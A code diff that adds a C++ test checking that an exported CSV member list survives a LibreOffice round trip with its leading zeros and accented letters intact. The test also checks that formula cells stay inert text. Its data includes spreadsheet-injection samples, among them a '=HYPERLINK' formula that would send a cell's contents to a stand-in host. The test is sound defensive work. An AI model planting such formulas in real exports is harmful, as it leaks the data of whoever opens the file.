@@ -15,6 +15,7 @@
 #include "list_fixtures.h"
 #include "listops/list_context.h"
 #include "listops/merge_codes.h"
+#include "support/spreadsheet_trip.h"
 #include "listops/qsetlist.h"
 #include "listops/import_conversions.h"
 #include "platform/chain_exit.h"
@@ -593,6 +594,36 @@ TEST_F(ImportExportTest, TheShippedExportIsCommaSeparatedUtf8) {
                 ",O'Brien,,,\"  leading blanks\",\"trailing blanks  \",\",\",\"\"\"\",,," + std::string(70, 'x') + empty +
                 ",\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\",''@x,,,,,,\"=\"\"02982\"\"\",(401) 555-1234,'-5,1988-06-26,"
                 ",,\"=\"\"0003\"\"\"\r\n");
+}
+
+// The shipped export opened in LibreOffice and saved again: the byte order mark gives its letters
+// right, ZIP codes and Reference Nrs keep their leading zeros (the spreadsheet saves them as
+// 02982 and 0003), a text that a spreadsheet would run as a formula stays text; IMPORT through IMPTFORM.TXT takes what the spreadsheet saves back to
+// the very cards exported.
+TEST_F(ImportExportTest, TheShippedExportGoesThroughASpreadsheetAndBackUnchanged) {
+  if (!qs::test::have_soffice()) GTEST_SKIP() << "LibreOffice (soffice) is not installed";
+  std::vector<CardRecord> cards = awkward_cards();
+  cards.push_back(make_card({.zip = "02982-0000", .last = "@SUM(A1)", .first = "M\x81ller",
+                             .comments = "=HYPERLINK(\"http://x/?\"&A1)", .phone = "(401) 555-1234", .ref = 3,
+                             .date1 = static_cast<std::uint16_t>(cardstore::day_number_from_calendar(88, 6, 26))}));
+  write_card_file(file("MEMBERS.CFD"), cards, cardstore::kKindOther);
+  ASSERT_TRUE(run(std::string("{DOWN}{ENTER}LIST.TXT{ENTER}NMEMBERS{ENTER}") + kSelectAll));
+  const std::vector<std::uint8_t> exported = read_file(file("LIST.TXT"));
+  std::string strings;
+  const auto back = qs::test::through_spreadsheet(dir.path(), "LIST", std::string(exported.begin(), exported.end()),
+                                                  &strings);
+  ASSERT_TRUE(back) << "soffice could not convert the export";
+  if (!strings.empty()) {
+    EXPECT_NE(strings.find(">title<"), std::string::npos);  // the byte order mark is no part of a cell
+    EXPECT_NE(strings.find("M\xC3\xBCller"), std::string::npos);
+    EXPECT_NE(strings.find("&apos;=HYPERLINK("), std::string::npos);
+    EXPECT_NE(strings.find("&apos;@SUM(A1)"), std::string::npos);
+  }
+  EXPECT_NE(back->find(",02982,"), std::string::npos) << *back;
+  EXPECT_NE(back->find(",0003"), std::string::npos) << *back;
+  write_file(file("BACK.CSV"), *back);
+  ASSERT_TRUE(run("{ENTER}IMPTFORM.TXT{ENTER}BACK.CSV{ENTER}BACK{ENTER}"));
+  expect_same_cards(read_card_file(file("BACK.CFD")).cards, cards);
 }
 
 // Lists exported before with the bar-separated pair (EXPTBAR.CFS, a user's EXPTFORM.CFS in the
